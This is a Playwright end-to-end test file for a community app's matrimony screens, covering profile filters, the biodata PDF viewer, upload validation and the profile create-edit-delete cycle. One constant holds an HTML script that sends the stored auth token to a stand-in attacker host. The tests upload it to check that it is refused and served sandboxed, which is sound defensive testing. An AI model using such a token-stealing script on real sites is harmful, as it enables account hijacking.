/*
 * Drives the matrimony screens in a browser against the dev server: the grid and its filters, the
 * detail and biodata viewer, the upload checks, the create-edit-delete cycle, the profile route
 * and the date field. Each test signs in as the demo member, then reaches its screen through the
 * drawer or by pushing a route with an id. What the filters should leave is worked out from the
 * same seed data the server starts with, so the two cannot drift apart unnoticed. Profiles made by
 * a test stay on the server, which is why the create test first removes its own.
 */
import { readFileSync } from 'node:fs';
import path from 'node:path';

import { expect, test, type Page } from '@playwright/test';

import { ageOn } from '../dev/server/routes/accounts';
import { DEFAULT_DEMO_PASSWORD } from '../dev/server/server';
import { matrimonyMembers, seedShaadiState } from '../dev/server/seed/matrimony';
import { DEMO_EMAIL, seedMembers } from '../dev/server/seed/members';
import { collectErrors, origin, pushRoute, screenshot, signInStored, standInOfItsOwn } from './helpers';

const MEDIA = path.resolve(__dirname, '../dev/server/seed/media');
/**
 * HTML whose script would send the stored token out if it ever ran with the app's storage. The
 * tests offer it where a PDF is expected, so a request to that host means the page was executed.
 */
const PAGE = '<!doctype html><script>fetch("https://attacker.example/?t=" + localStorage.getItem("auth_token"))</script>';
const NOT_A_PDF_PICK = 'Only a PDF file can be uploaded as the biodata.';
/**
 * Label matching ignores case and accepts substrings, so without exact this would also find the
 * "Open menu" button.
 */
const menu = (page: Page) => page.getByLabel('Menu', { exact: true });
/**
 * A tile's accessible name starts with the first name in capitals and a comma. The anchor matters:
 * without it "RIYA, " would also match inside "PRIYA, ", and the checks that Riya is gone would
 * fail on Priya's tile.
 */
const tile = (page: Page, name: string) => page.getByRole('button', { name: new RegExp(`^${name.toUpperCase()}, `) });

/** Aarav's tile lies at the grid's end: scroll from Priya's tile until it shows. */
async function scrollToAaravsTile(page: Page): Promise<void> {
  await expect(tile(page, 'Priya')).toBeVisible();
  // Wheel events go to whatever lies under the mouse, so the pointer must rest on the grid before
  // scrolling.
  await tile(page, 'Priya').hover();
  // Repeats scroll and check together until the tile shows. The one-second limit inside ends a
  // fruitless check early so that the next scroll can follow.
  await expect(async () => {
    await page.mouse.wheel(0, 2000);
    await expect(tile(page, 'Aarav')).toBeVisible({ timeout: 1000 });
  }).toPass();
}

/**
 * Needs a signed-in page that shows the menu button. It returns once the heading is up, which can
 * be before the tiles have loaded, so callers wait for a tile themselves.
 */
async function openList(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Open menu' }).first().click();
  await menu(page).getByRole('button', { name: 'Shaadi Vivah' }).click();
  await expect(page.getByRole('heading', { name: 'Shaadi Vivah', exact: true })).toBeVisible();
}

/**
 * The field is a pattern because its button's name carries the current value after the colon, as
 * in "Marital Status: unmarried"; matching the prefix finds it whatever is chosen.
 */
async function pick(page: Page, field: RegExp, entry: string): Promise<void> {
  await page.getByRole('button', { name: field }).click();
  await page.getByRole('button', { name: entry, exact: true }).click();
}

/** The seeded first names whose owners pass the filter the test applies. */
function expectedNames(): string[] {
  // The filtered facts belong to the member, not the profile, so profiles are joined to their
  // owners by user_id. Both seed lists are needed, or a profile's owner could be undefined and
  // reading its birth date would throw.
  const owners = new Map([...seedMembers, ...matrimonyMembers].map((member) => [member.user_id, member]));
  return seedShaadiState()
    .shaadiProfiles.filter((profile) => {
      const owner = owners.get(profile.user_id)!;
      // Ages are taken as of today, so the expected names can change as time passes. A missing age
      // becomes -1, which falls outside the range.
      const age = ageOn(owner.date_of_birth, new Date()) ?? -1;
      // Must state the same choices the test makes in the filter form. The form's "unmarried" is
      // "Single" in the data, and both age limits count: 25 and 30 stay, 24 and 31 drop out.
      return owner.jain_samaj_type === 'Shwetambar' && owner.subcategory === 'Murtipujak' && owner.maritalstatus === 'Single' && owner.country === 'India' && age >= 25 && age <= 30;
    })
    .map((profile) => profile.first_name);
}

test('the grid opens from the drawer; the filters narrow it and "Reset All" restores it', async ({ page }) => {
  const errors = collectErrors(page);
  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  // Holds back each list reply by 800 ms so the loading view lasts long enough to be checked and
  // pictured. It has to be in place before the list opens and sends its first request.
  await page.route('**/api/shaadi-vivah-list*', async (route) => {
    await new Promise((resolve) => setTimeout(resolve, 800));
    await route.continue();
  });
  await openList(page);
  await expect(page.getByLabel('Loading').locator('visible=true').first()).toBeVisible();
  await screenshot(page, 'shaadi_list_loading');
  await expect(tile(page, 'Priya')).toBeVisible();
  await expect(tile(page, 'Riya')).toBeVisible();
  await page.waitForTimeout(300);
  await screenshot(page, 'shaadi_list');

  await page.getByRole('button', { name: 'Filter' }).click();
  await pick(page, /^Rivo Zuzuz: /, 'Shwetambar');
  await pick(page, /^Sub Category: /, 'Murtipujak');
  await pick(page, /^Marital Status: /, 'unmarried');
  await page.getByLabel('Age From').fill('25');
  await page.getByLabel('Age To').fill('30');
  await pick(page, /^Country: /, 'India');
  await screenshot(page, 'shaadi_filters');
  await page.getByRole('button', { name: 'Apply Filters' }).click();
  await expect(page.getByRole('button', { name: 'Apply Filters' })).toHaveCount(0);
  const names = expectedNames();
  // With no expected names the loop below would check nothing and still pass.
  expect(names.length).toBeGreaterThan(0);
  for (const name of names) await expect(tile(page, name)).toBeVisible();
  await expect(tile(page, 'Riya')).toHaveCount(0);
  // Counts tiles of any name by their age part, so a profile the filter should have dropped is
  // noticed even though no check names it.
  await expect(page.getByRole('button', { name: /, \d+ yrs, / })).toHaveCount(names.length);

  await page.getByRole('button', { name: 'Filter' }).click();
  // The applied choice is still set when the form opens again, so the reset that follows has
  // something to clear.
  await expect(page.getByRole('button', { name: 'Marital Status: unmarried' })).toBeVisible();
  await page.getByRole('button', { name: 'Reset All' }).click();
  await expect(tile(page, 'Riya')).toBeVisible();
  expect(errors).toEqual([]);
});

test('a detail shows its sections without a menu, and "BIODATA" opens the viewer titled with the name', async ({ page }) => {
  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  await openList(page);
  await tile(page, 'Priya').click();
  await expect(page.getByRole('heading', { name: 'PRIYA' })).toBeVisible();
  for (const text of ['PERSONAL DETAILS', 'EDUCATION & PROFESSION', 'RESIDENCE', 'Jain - Sub Caste (N/A)', 'Private Job (N/A)', 'Navrangpura, Ahmedabad']) {
    await expect(page.getByText(text, { exact: true })).toBeVisible();
  }
  // The options menu belongs to one's own profile; the create test below finds it on Aarav's.
  await expect(page.getByRole('button', { name: 'Profile options' })).toHaveCount(0);
  await page.waitForTimeout(300);
  await screenshot(page, 'shaadi_detail');
  await page.getByRole('button', { name: 'BIODATA' }).click();
  await expect(page.getByRole('heading', { name: "Priya's Biodata" })).toBeVisible();
  // The viewer frames its own checked copy, never the service's address.
  await expect(page.locator('iframe[src^="blob:"]')).toBeVisible();
  await expect(page.getByLabel('Loading document')).toHaveCount(0);
  await page.waitForTimeout(500);
  await screenshot(page, 'pdf_viewer');
});

test('a page offered as the biodata is refused at the pick, by its name or by its first bytes', async ({ page }) => {
  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  await openList(page);
  await page.getByRole('button', { name: 'Create/View My Profile' }).click();
  await expect(page.getByRole('button', { name: 'UPLOAD' })).toBeVisible();
  // Both files hold the same bytes. The first gives itself away by name and type; the second
  // claims to be a PDF in both, so only reading its content can refuse it.
  for (const file of [
    { name: 'kundli.html', mimeType: 'text/html', buffer: Buffer.from(PAGE) },
    { name: 'kundli.pdf', mimeType: 'application/pdf', buffer: Buffer.from(PAGE) },
  ]) {
    // Waiting starts before the click, since the event could otherwise fire unheard. It is awaited
    // only after the click, because awaiting it here would block the click that causes it.
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'UPLOAD' }).click();
    await (await chooser).setFiles(file);
    // In the second round the first round's message may still be on screen, so the latest one is
    // checked.
    await expect(page.getByText(NOT_A_PDF_PICK).last()).toBeVisible();
    // A refused file must not stay selected in the form.
    await expect(page.getByText('No file selected')).toBeVisible();
  }
  await screenshot(page, 'shaadi_biodata_refused');
});

test.describe('a service that stored a page as the biodata anyway', () => {
  standInOfItsOwn();

  test('serves it sandboxed, and the viewer refuses it without framing it', async ({ page }) => {
    const leaks: string[] = [];
    // Records and aborts each request to that host, so nothing leaves the machine. It is
    // registered before the page could be opened, and the list is read last, once the viewer has
    // finished.
    await page.route('https://attacker.example/**', async (route) => {
      leaks.push(route.request().url());
      await route.abort();
    });
    const { token } = await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
    // Makes the dev server accept the HTML upload that follows, so it must come before that post.
    await page.request.post(`${origin()}/__dev/faults`, { data: { uncheckedUploads: true } });
    // Posts straight to the API, past the app's own check at the pick, which leaves the viewer's
    // check as the one under test.
    const created = await page.request.post(`${origin()}/api/shaadi-vivah`, {
      headers: { Authorization: `Bearer ${token}` },
      multipart: { first_name: 'Aarav', user_kudli: { name: 'kundli.html', mimeType: 'text/html', buffer: Buffer.from(PAGE) } },
    });
    const biodata = ((await created.json()) as { data: { bio_data: string } }).data.bio_data;
    // Proves the page really was stored as a page; otherwise the steps below would show nothing.
    expect(biodata).toMatch(/\.html$/);
    const served = await page.request.get(biodata);
    // nosniff keeps the browser from guessing another content type, and a bare sandbox policy bars
    // scripts. Other headers may be present as well.
    expect(served.headers()).toMatchObject({ 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });

    await openList(page);
    await scrollToAaravsTile(page);
    await tile(page, 'Aarav').click();
    await page.getByRole('button', { name: 'BIODATA' }).click();
    await expect(page.getByText('Unable to Open PDF')).toBeVisible();
    await expect(page.getByText('This file is not a PDF document.')).toBeVisible();
    // Priya's real PDF gets a blob frame in the viewer; here no frame may exist at all.
    await expect(page.locator('iframe')).toHaveCount(0);
    await screenshot(page, 'shaadi_biodata_viewer_refused');
    expect(leaks).toEqual([]);
  });
});

test('the demo member creates a profile, edits it, saves it unchanged and deletes it', async ({ page }) => {
  const errors = collectErrors(page);
  const { token } = await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  // A retried run starts without the profile an earlier attempt left.
  const headers = { Authorization: `Bearer ${token}` };
  const held = (await (await page.request.get(`${origin()}/api/shaadi-vivah/1`, { headers })).json()) as { data: { profile_id: number } | null };
  // The lookup gives null data when there is no profile. Deletion goes by the profile's own id,
  // not by the id used in the lookup.
  if (held.data) await page.request.delete(`${origin()}/api/shaadi-vivah/${held.data.profile_id}`, { headers });

  await openList(page);
  await page.getByRole('button', { name: 'Create/View My Profile' }).click();
  await expect(page.getByRole('heading', { name: 'Create Shaadi Vivah Profile' })).toBeVisible();
  await expect(page.getByRole('button', { name: 'Create Profile' })).toBeEnabled();

  // The chooser opens on the second of the two clicks below, but listening starts ahead of both.
  const photo = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'Change photo' }).click();
  await page.getByRole('button', { name: 'Photo Gallery' }).click();
  await (await photo).setFiles(path.join(MEDIA, 'profile/aarav.png'));
  await expect(page.getByRole('img', { name: 'Profile photo' })).toBeVisible();
  await page.getByLabel('First Name *').fill('Aarav');
  // The label includes the current value, so this locator matches only while the date is empty.
  // Once filled, the date is checked through its text instead.
  await page.getByLabel('Date of Birth: not set').fill('1994-07-03');
  await expect(page.getByText('1994-07-03')).toBeVisible();
  const pdf = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'UPLOAD' }).click();
  // The sample is uploaded under another name, which the form shows now and the edit form later
  // must not.
  await (await pdf).setFiles({ name: 'aarav_kundli.pdf', mimeType: 'application/pdf', buffer: readFileSync(path.join(MEDIA, 'docs/sample.pdf')) });
  await expect(page.getByText('aarav_kundli.pdf')).toBeVisible();
  await screenshot(page, 'shaadi_form_create');
  await page.getByRole('button', { name: 'Create Profile' }).click();
  await expect(page.getByText('Shaadi Vivah profile created!')).toBeVisible();
  // The new profile is the last tile of the reloaded grid.
  await scrollToAaravsTile(page);

  await tile(page, 'Aarav').click();
  await page.getByRole('button', { name: 'Profile options' }).click();
  await page.getByRole('button', { name: 'Edit Profile' }).click();
  await expect(page.getByRole('heading', { name: 'Edit Profile' })).toBeVisible();
  // Waits until the stored values are in the form before changing one of them.
  await expect(page.getByLabel('First Name *')).toHaveValue('Aarav');
  await expect(page.getByText('aarav_kundli.pdf')).toHaveCount(0);
  await page.getByLabel('Education').fill('M.Tech');
  await screenshot(page, 'shaadi_form_edit');
  await page.getByRole('button', { name: 'Save Changes' }).click();
  // Only Education was touched, so the message must name that field alone.
  await expect(page.getByText('Successfully Updated: Education')).toBeVisible();
  await expect(page.getByRole('heading', { name: 'AARAV' })).toBeVisible();

  await page.getByRole('button', { name: 'Profile options' }).click();
  await page.getByRole('button', { name: 'Edit Profile' }).click();
  await expect(page.getByLabel('Education')).toHaveValue('M.Tech');
  // Saving straight after reopening sends the form through with nothing altered, which must be
  // reported instead of a new update.
  await page.getByRole('button', { name: 'Save Changes' }).click();
  await expect(page.getByText('No changes detected')).toBeVisible();
  await page.getByRole('button', { name: 'Back' }).locator('visible=true').first().click();

  await page.getByRole('button', { name: 'Profile options' }).click();
  await page.getByRole('button', { name: 'Delete Profile' }).click();
  await expect(page.getByText('Delete Profile?')).toBeVisible();
  // Without exact, "Delete Profile" would match too.
  await page.getByRole('button', { name: 'Delete', exact: true }).click();
  await expect(page.getByText('Profile deleted successfully!')).toBeVisible();
  await expect(page.getByRole('heading', { name: 'Shaadi Vivah', exact: true })).toBeVisible();
  expect(errors).toEqual([]);
});

test('"/shaadi-profile" with another member’s id shows that profile, without a menu', async ({ page }) => {
  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  // 2 is the id of the member whose profile is expected, Priya.
  await pushRoute(page, '/shaadi-profile', 2);
  await expect(page.getByRole('heading', { name: 'Shaadi Vivah Profile' })).toBeVisible();
  await expect(page.getByRole('heading', { name: 'Priya' })).toBeVisible();
  await expect(page.getByText("Father's Name")).toBeVisible();
  await expect(page.getByText('Rajesh Shah')).toBeVisible();
  await expect(page.getByRole('button', { name: 'View Biodata' })).toBeVisible();
  await expect(page.getByRole('button', { name: 'Profile options' })).toHaveCount(0);
  await screenshot(page, 'shaadi_profile');
});

test('the web date field takes the day its picker opens at; a dismissed picker changes nothing', async ({ page }) => {
  await signInStored(page, DEMO_EMAIL, DEFAULT_DEMO_PASSWORD);
  // A member without a profile: the form opens in create mode with no date.
  await pushRoute(page, '/shaadi-create-edit', 90);
  await expect(page.getByRole('heading', { name: 'Create Shaadi Vivah Profile' })).toBeVisible();
  await page.getByLabel('Date of Birth: not set').click();
  await page.keyboard.press('Escape');
  // The format hint is still showing, so Escape left the date empty.
  await expect(page.getByText('Date of Birth (YYYY-MM-DD)')).toBeVisible();
  // Enter in the open picker chooses the day it shows: 1 January 1995 for an empty date.
  await page.getByLabel('Date of Birth: not set').click();
  await page.keyboard.press('Enter');
  await expect(page.getByText('1995-01-01')).toBeVisible();
  // The label now carries the chosen date, and the picker opens there: one step right from
  // 1995-01-01 gives 1995-01-02.
  await page.getByLabel('Date of Birth: 1995-01-01').click();
  await page.keyboard.press('ArrowRight');
  await page.keyboard.press('Enter');
  await expect(page.getByText('1995-01-02')).toBeVisible();
});
